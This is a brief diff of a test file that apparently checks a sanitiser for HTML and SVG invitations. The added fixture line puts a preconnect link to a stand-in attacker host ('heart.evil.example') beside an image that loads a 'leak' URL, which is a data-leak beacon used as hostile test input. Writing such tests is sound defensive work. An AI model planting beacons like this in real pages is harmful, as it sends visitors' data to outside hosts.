@@ -182,7 +182,7 @@ const drawing = (inside: string) =>
 test.each([
   [
     'invite.html',
-    `<!doctype html>\n<img src="${leak}">${lines}`,
+    `<!doctype html>\n<link rel="preconnect" href="//heart.evil.example"><img src="${leak}">${lines}`,
     /^<!doctype html>\n<meta http-equiv="Content-S[^>]*>\n<script data-open="[^>]*>\n[\s\S]*?<\/script>\n<img/,
   ],
   ['invite.svg', drawing(`<image href="${leak.replace('//', '')}"/>`), /^(?!.*evil)<svg.*<path/s],
